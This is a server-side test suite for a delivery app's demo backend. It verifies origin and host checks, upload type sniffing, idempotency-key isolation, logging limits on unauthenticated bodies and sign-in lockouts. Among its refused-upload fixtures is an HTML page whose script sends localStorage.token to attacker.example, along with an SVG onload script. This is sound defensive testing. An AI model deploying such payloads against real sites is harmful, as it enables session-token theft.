/*
 * Checks the limits the server sets on callers: which hosts and origins may reach the admin and
 * push routes, which bytes count as a photo or film, whose stored answers may be replayed, and how
 * much of an unauthenticated body is kept. Requests that need a chosen Host header go through raw,
 * the others through h.call or fetch. Most tests then read uploads, requests, actions or routes
 * through h.admin, because a refusal status alone does not show that nothing was stored. The last
 * group uses up the failure limits on purpose.
 */
import fs from 'node:fs';
import http from 'node:http';
import path from 'node:path';
import { DEMO_PLAN, freshSignIn, harnessForFile, PROTOCOL_HEADERS, startHarness } from './support';

// What the server refuses to a caller that is not who it should be: another site's page, a
// foreign host name, an upload that is not a photo, another driver's idempotency key, a
// stranger's large body, a password guesser.

const h = harnessForFile();
let token: string;
// Several tests read a whole table and expect it to be empty or take its first row, so each of
// them starts from a fresh sign-in.
beforeEach(async () => {
  token = await freshSignIn(h);
});

const stop = `${DEMO_PLAN}-1`;
/**
 * Read when called. The row tables below are built while tests are being collected, before hooks
 * and tests run, which is also why their headers are functions.
 */
const port = () => new URL(h.url).port;

/** A raw request, for the headers fetch will not let a caller set (Host). */
function raw(method: string, route: string, headers: Record<string, string>): Promise<{ status: number; headers: http.IncomingHttpHeaders; body: string }> {
  return new Promise((resolve, reject) => {
    // The connection always goes to the loopback address, whatever the Host header claims. A
    // foreign name can thus be tried without any name lookup.
    const req = http.request({ host: '127.0.0.1', port: Number(port()), method, path: route, headers }, (res) => {
      let body = '';
      // Decodes across chunk borders, so a character split between two chunks is not garbled when
      // they are joined.
      res.setEncoding('utf8');
      res.on('data', (chunk: string) => {
        body += chunk;
        // The push stream never ends: its greeting is enough.
        if (res.headers['content-type']?.startsWith('text/event-stream')) req.destroy();
      });
      // Waits for close and not for end, because a stream that was cut off by destroy closes
      // without ever ending. Ordinary answers close as well, so both kinds resolve here with the
      // text collected so far.
      res.on('close', () => resolve({ status: res.statusCode ?? 0, headers: res.headers, body }));
    });
    req.on('error', reject);
    req.end();
  });
}

describe('admin API and push channel', () => {
  const own = () => `localhost:${port()}`;

  // The rows separate the signals a browser gives. Another port of localhost is the same site but
  // a different origin, so same-site is not enough to get in. Where fetch metadata is missing, the
  // Origin header alone must decide. With DNS rebinding the request has no foreign Origin at all,
  // and only the Host header gives it away. The preflight must fail too, or the browser would go
  // on to send the real request.
  it.each([
    ['another origin', 'GET', '/__admin/demo', () => ({ host: own(), origin: 'http://attacker.example', 'sec-fetch-site': 'cross-site' })],
    ['another origin without fetch metadata', 'GET', '/__admin/demo', () => ({ host: own(), origin: 'http://attacker.example' })],
    ['another port of this machine', 'POST', '/__admin/sessions', () => ({ host: own(), origin: 'http://localhost:1', 'sec-fetch-site': 'same-site' })],
    ['a preflight from another origin', 'OPTIONS', '/__admin/sessions', () => ({ host: own(), origin: 'http://attacker.example', 'access-control-request-method': 'POST' })],
    ['a foreign host name (DNS rebinding)', 'GET', '/__admin/demo', () => ({ host: `attacker.example:${port()}` })],
    ['a foreign host name on the push stream', 'GET', '/__push/stream/web-1', () => ({ host: `attacker.example:${port()}` })],
    ['another origin on the push stream', 'GET', '/__push/stream/web-1', () => ({ host: own(), origin: 'http://attacker.example', 'sec-fetch-site': 'cross-site' })],
  ])('refuses %s, without CORS headers or secrets', async (_name, method, route, headers) => {
    const res = await raw(method, route, headers());
    expect(res.status).toBe(403);
    // Without this header a browser withholds the answer from a page of another origin. The two
    // texts checked next are the demo vehicle password and link token, which must not slip out in
    // the error body.
    expect(res.headers['access-control-allow-origin']).toBeUndefined();
    expect(res.body).not.toContain('demo123');
    expect(res.body).not.toContain('demo-link-token');
  });

  // The accepted counterparts: a plain tool sends neither Origin nor fetch metadata, an address
  // typed by hand is marked none, and the web app's own requests are same-origin. The last row
  // also shows that a tenant name under localhost is an accepted host.
  it.each([
    ['a tool on this machine', 'GET', '/__admin/demo', () => ({ host: own() })],
    ['the served web app', 'GET', '/__admin/demo', () => ({ host: own(), origin: `http://${own()}`, 'sec-fetch-site': 'same-origin' })],
    ['an address typed into the browser', 'GET', '/__admin/demo', () => ({ host: `127.0.0.1:${port()}`, 'sec-fetch-site': 'none' })],
    ['the web app\'s push stream', 'GET', '/__push/stream/web-1', () => ({ host: `demo.localhost:${port()}`, 'sec-fetch-site': 'same-origin' })],
  ])('answers %s', async (_name, method, route, headers) => {
    const res = await raw(method, route, headers());
    expect(res.status).toBe(200);
    expect(res.headers['access-control-allow-origin']).toBeUndefined();
  });

  it('keeps CORS for the app\'s API, for a web build served elsewhere', async () => {
    // A preflight only announces the authorization header and carries no token, so it has to be
    // answered without a session.
    const preflight = await raw('OPTIONS', `/demo/internal/v1/plans/${DEMO_PLAN}/plan-details`, {
      host: `localhost:${port()}`,
      origin: 'http://localhost:8081',
      'access-control-request-method': 'GET',
      'access-control-request-headers': 'authorization',
    });
    expect(preflight.status).toBe(204);
    expect(preflight.headers['access-control-allow-origin']).toBe('http://localhost:8081');
    // The real answer needs the header as well. A browser that got a good preflight still hides
    // the response from the page if it is missing here.
    const res = await h.call('GET', `/demo/internal/v1/plans/${DEMO_PLAN}/plan-details`, { token, headers: { origin: 'http://localhost:8081' } });
    expect(res.status).toBe(200);
    expect(res.headers.get('access-control-allow-origin')).toBe('http://localhost:8081');
  });

  it('answers on a name it is told to serve', async () => {
    // The accepted host names are given as a setting at start, so this test runs a second server
    // of its own. The finally block closes it even when the expectation fails; otherwise it would
    // keep running after the test.
    const other = await startHarness({ settings: { allowedHosts: ['dispatch.test'] } });
    try {
      const res = await new Promise<number>((resolve, reject) => {
        http
          .request({ host: '127.0.0.1', port: Number(new URL(other.url).port), path: '/__admin/health', headers: { host: 'dispatch.test' } }, (r) => {
            // The body is of no interest, but it has to be drained for the connection to finish.
            r.resume();
            resolve(r.statusCode ?? 0);
          })
          .on('error', reject)
          .end();
      });
      expect(res).toBe(200);
    } finally {
      await other.close();
    }
  });
});

describe('uploads', () => {
  const upload = (bytes: Buffer, type: string, name: string) => {
    const form = new FormData();
    form.append('file', new Blob([new Uint8Array(bytes)], { type }), name);
    // Content-Type is not set by hand: fetch derives it from the form together with the boundary
    // that separates the parts, and a fixed value would lack that boundary.
    return fetch(`${h.url}/demo/internal/v1/deliveries/${stop}/files`, { method: 'POST', headers: { ...PROTOCOL_HEADERS, authorization: `Bearer ${token}` }, body: form });
  };
  const storedFiles = () => {
    const dir = path.join(h.dir, 'uploads', 'demo');
    // The tenant's folder may not exist before a first upload, which counts as no files and not as
    // an error.
    return fs.existsSync(dir) ? fs.readdirSync(dir) : [];
  };
  // A page that would read a token from the browser's storage and send it away if it were ever
  // served as HTML from this origin.
  const page = Buffer.from('<html><script>fetch("//attacker.example/?t="+localStorage.token)</script></html>');

  // Neither the declared type nor the file name may decide. The same page is refused both as
  // image/jpeg and as text/html, and the last row stops after two bytes, where the accepted JPEG
  // samples go on with a third ff.
  it.each([
    ['a page named as a photo', page, 'image/jpeg', 'photo.jpg'],
    ['a page named as a page', page, 'text/html', 'photo.html'],
    ['an SVG (a picture that runs scripts)', Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>'), 'image/svg+xml', 'photo.svg'],
    ['a JPEG start cut short', Buffer.from([0xff, 0xd8]), 'image/jpeg', 'photo.jpg'],
  ])('refuses %s and keeps nothing', async (_name, bytes, type, name) => {
    const res = await upload(bytes, type, name);
    expect(res.status).toBe(415);
    expect(await res.json()).toEqual({ code: 415, message: 'Only photos and videos can be uploaded' });
    // Looks in both places a refused upload could leave a trace, the table of uploads and the
    // folder on disk.
    expect(await h.admin('GET', 'uploads')).toEqual([]);
    expect(storedFiles()).toEqual([]);
  });

  // The columns are the bytes, the type the sender declares, the type that must be stored and the
  // file ending. In the first row the sender says text/html, yet image/jpeg and .jpg are recorded.
  it.each([
    ['a JPEG declared as a page', Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0, 0x10, 0x4a, 0x46, 0x49, 0x46, 0]), 'text/html', 'image/jpeg', '.jpg'],
    ['a PNG', Buffer.from('89504e470d0a1a0a0000000d49484452', 'hex'), 'image/png', 'image/png', '.png'],
    ['an MP4 film', Buffer.concat([Buffer.from([0, 0, 0, 0x18]), Buffer.from('ftypmp42\0\0\0\0isommp42')]), 'video/mp4', 'video/mp4', '.mp4'],
    ['a WebM film sent without a type', Buffer.from([0x1a, 0x45, 0xdf, 0xa3, 0x9f, 0x42, 0x86, 0x81, 1]), '', 'video/webm', '.webm'],
  ])('stores %s under the type its bytes show', async (_name, bytes, declared, type, ext) => {
    // The name x has no ending, so the one checked below must come from the detected type.
    expect((await upload(bytes, declared, 'x')).status).toBe(200);
    const [row] = await h.admin('GET', 'uploads');
    expect(row.content_type).toBe(type);
    expect(row.stored_name.endsWith(ext)).toBe(true);
  });

  it('serves a stored file as a download that never runs as a page', async () => {
    await upload(Buffer.from([0xff, 0xd8, 0xff, 0xdb, 1, 2, 3]), 'image/jpeg', 'door.jpg');
    const [row] = await h.admin('GET', 'uploads');
    const res = await fetch(`${h.url}/__admin/uploads/${row.id}/file`);
    expect(res.status).toBe(200);
    expect(res.headers.get('content-type')).toBe('image/jpeg');
    // The download name is built from the row id and not from door.jpg, so text chosen by the
    // uploader does not reach the header. Upload 3, for instance, is offered as upload-3.jpg.
    expect(res.headers.get('content-disposition')).toBe(`attachment; filename="upload-${row.id}.jpg"`);
    // Keeps the browser from guessing another type from the content. The sandbox policy below
    // covers the case where the file is opened as a document after all: scripts in it would not
    // run.
    expect(res.headers.get('x-content-type-options')).toBe('nosniff');
    expect(res.headers.get('content-security-policy')).toBe('sandbox');
  });
});

describe('idempotency keys across sessions', () => {
  const notes = (id: string) => `/demo/internal/v1/deliveries/${id}/delivery-notes`;
  const arrival = (id: string) => ({ planId: DEMO_PLAN, deliveryId: id, timestamp: new Date().toISOString() });
  // Looks up the first stop of route 7002 instead of assuming its id, for use as a stop that the
  // second driver may work on.
  const formsStop = async () => (await h.admin('GET', 'routes/7002')).deliveriesDetails[0].deliveryId as string;
  /** A second driver, signed in to the other demo plan only. */
  const otherDriver = async () => (await h.admin('POST', 'sessions', { planId: '7002', driverId: 'DRV-B' })).token as string;

  it('never answers one driver with another driver\'s stored answer', async () => {
    // All three requests below share this key, so only the session and the path can keep their
    // answers apart.
    const headers = { 'Idempotency-Key': 'shared-key' };
    // Stores an answer under the key. Its number 4711 is the trace to look for in the answers
    // given to the other driver.
    const mine = await h.call('PUT', notes(stop), { token, headers, body: { timestamp: new Date().toISOString(), deliveryNotes: 'gate code 4711' } });
    expect(mine.status).toBe(200);
    const other = await otherDriver();

    // Same key and same path, but a session for another plan. A lookup by key and path alone would
    // replay the gate code here, so the answer has to be 403 with no replay mark.
    const foreign = await h.call('PUT', notes(stop), { token: other, headers, body: { timestamp: new Date().toISOString(), deliveryNotes: 'x' } });
    expect(foreign.status).toBe(403);
    expect(foreign.headers.get('idempotent-replayed')).toBeNull();
    expect(JSON.stringify(foreign.body)).not.toContain('4711');

    // On a stop of their own the second driver may use the same key. The request must be carried
    // out afresh, neither replayed nor refused because the key is taken.
    const own = await h.call('PUT', notes(await formsStop()), { token: other, headers, body: { timestamp: new Date().toISOString(), deliveryNotes: 'ring twice' } });
    expect(own.status).toBe(200);
    expect(own.headers.get('idempotent-replayed')).toBeNull();
    expect(JSON.stringify(own.body)).not.toContain('4711');
  });

  it('applies the same key again on another path, and replays only on the same one', async () => {
    const headers = { 'Idempotency-Key': 'k-path' };
    expect((await h.call('PUT', `/demo/internal/v1/deliveries/${stop}/arrived`, { token, headers, body: arrival(stop) })).status).toBe(200);
    const elsewhere = await h.call('PUT', `/demo/internal/v1/deliveries/${DEMO_PLAN}-2/arrived`, { token, headers, body: arrival(`${DEMO_PLAN}-2`) });
    expect(elsewhere.headers.get('idempotent-replayed')).toBeNull();
    const route = await h.admin('GET', `routes/${DEMO_PLAN}`);
    // Reads the route itself, because a missing replay header would not prove that the second
    // arrival was applied.
    expect(route.deliveriesDetails.slice(0, 2).map((d: any) => d.arrived)).toEqual([true, true]);
    // Repeats key, path and body of the request just made, and only now is the stored answer
    // marked as a replay.
    const again = await h.call('PUT', `/demo/internal/v1/deliveries/${DEMO_PLAN}-2/arrived`, { token, headers, body: arrival(`${DEMO_PLAN}-2`) });
    expect(again.headers.get('idempotent-replayed')).toBe('true');
  });

  it('checks access again before replaying', async () => {
    const headers = { 'Idempotency-Key': 'k-gone' };
    expect((await h.call('PUT', `/demo/internal/v1/deliveries/${stop}/arrived`, { token, headers, body: arrival(stop) })).status).toBe(200);
    // Removes the stop after its answer was stored. The resend below matches that answer in every
    // part, so 404 shows that the stop is looked up again before any replay.
    await h.admin('DELETE', `deliveries/${stop}`);
    const resend = await h.call('PUT', `/demo/internal/v1/deliveries/${stop}/arrived`, { token, headers, body: arrival(stop) });
    expect(resend.status).toBe(404);
    expect(resend.headers.get('idempotent-replayed')).toBeNull();
  });
});

describe('bodies before sign-in', () => {
  // The note is 3 * 1024 * 1024 = 3145728 characters, far above what the log may keep.
  const big = () => JSON.stringify({ deliveryNotes: 'x'.repeat(3 * 1024 * 1024) });
  const notesPath = `/demo/internal/v1/deliveries/${stop}/delivery-notes`;

  // The rows hold functions, so the text is built only when a test needs it. A stream has no known
  // length and is sent without Content-Length, so a limit that relied on that header would miss
  // the second row.
  it.each([
    ['with its length', () => big()],
    ['streamed without a length', () => new Blob([big()]).stream()],
  ])('refuses an unauthenticated large body sent %s and keeps none of it', async (_name, body) => {
    // Node's fetch demands duplex half for a body that is a stream; without it the call throws
    // before anything is sent.
    const res = await fetch(h.url + notesPath, {
      method: 'PUT',
      headers: { ...PROTOCOL_HEADERS, 'content-type': 'application/json', authorization: 'Bearer not.a.token' },
      body: body(),
      duplex: 'half',
    } as RequestInit);
    expect(res.status).toBe(401);
    const kept = JSON.stringify([await h.admin('GET', 'requests'), await h.admin('GET', 'actions')]);
    // Both logs together must stay under 20000 characters, so not even a shortened copy of real
    // size may remain. The check after it rules out a run of ten x.
    expect(kept.length).toBeLessThan(20000);
    expect(kept).not.toContain('xxxxxxxxxx');
  });

  it('keeps only a few kB of a small refused body, and the whole of a signed-in one', async () => {
    const text = 'y'.repeat(30000);
    expect((await h.call('PUT', notesPath, { body: { timestamp: new Date().toISOString(), deliveryNotes: text } })).status).toBe(401);
    // The note has 30000 characters, and finding no run of 5000 means that at most 4999 in a row
    // were kept.
    expect(JSON.stringify(await h.admin('GET', 'requests'))).not.toContain('y'.repeat(5000));
    const completion = { routePlanId: DEMO_PLAN, deliveryId: stop, reachedTime: new Date().toISOString(), deliveryCompleteItemDTOs: [], signature: 'p'.repeat(200000) };
    const signedIn = await h.call('PUT', `/demo/internal/v1/deliveries/${stop}/complete`, { token, body: completion });
    expect(signedIn.status).toBe(200);
    // Selected by status, since the refused request above may have an entry as well. The signature
    // must keep all 200000 characters, as an accepted action is logged in full.
    const applied = (await h.admin('GET', 'actions')).find((a: any) => a.status === 200);
    expect(applied.body.signature).toHaveLength(200000);
  });
});

describe('sign-in attempts', () => {
  // Takes the day from the UTC time: the first ten characters of 2026-05-01T10:00:00.000Z are
  // 2026-05-01.
  const vehicle = (authPass: string, vehicleExternalId = 'VAN1') =>
    h.call('POST', '/demo/v1/auth/vehicle', { body: { hubExternalId: 'HUB1', vehicleExternalId, authPass, driverExternalId: 'Dana Driver', deviceType: 'ANDROID', date: new Date().toISOString().slice(0, 10) } });

  it('stops trying passwords for an account after 10 failures, even the right one, until reset', async () => {
    await h.admin('POST', 'vehicles', { vehicleId: 'VAN2', hubId: 'HUB1', password: 'other-pass' });
    // Failures 1 to 10 are still answered 401. The eleventh attempt has the right password and
    // gets 429, which shows that the lock is applied whatever the password is.
    for (let n = 0; n < 10; n++) expect((await vehicle(`guess-${n}`)).status).toBe(401);
    const locked = await vehicle('demo123');
    expect(locked.status).toBe(429);
    expect(locked.body).toMatchObject({ status: 429, message: expect.stringMatching(/^Too many failed sign-in attempts/) });
    // A missing header would become 0 through Number and fail here, so this checks that the header
    // is present and names a wait.
    expect(Number(locked.headers.get('retry-after'))).toBeGreaterThan(0);
    // Another account from the same client is not locked by these: its password is checked
    // (and right; it only has no route today).
    expect((await vehicle('other-pass', 'VAN2')).body.status).toBe(40400);
    // Reset lifts the lock at once, so the test need not sit out the waiting time.
    await h.admin('POST', 'reset');
    expect((await vehicle('demo123')).body.status).toBe(200);
  });

  it('stops a client that guesses link tokens across routes after 30 failures', async () => {
    // Routes 8000 to 8029 get one wrong token each, so no single route collects more than one
    // failure. Only a count kept for the client can reach 30, and it then blocks the correct link
    // token for a route that was not tried before.
    for (let n = 0; n < 30; n++) {
      const res = await h.call('POST', '/demo/v1/auth/route', { body: { routeId: String(8000 + n), token: 'guess' } });
      expect(res.status).toBe(401);
    }
    const res = await h.call('POST', '/demo/v1/auth/route', { body: { routeId: DEMO_PLAN, token: 'demo-link-token' } });
    expect(res.status).toBe(429);
    expect(res.body.code).toBe(429);
  });
});
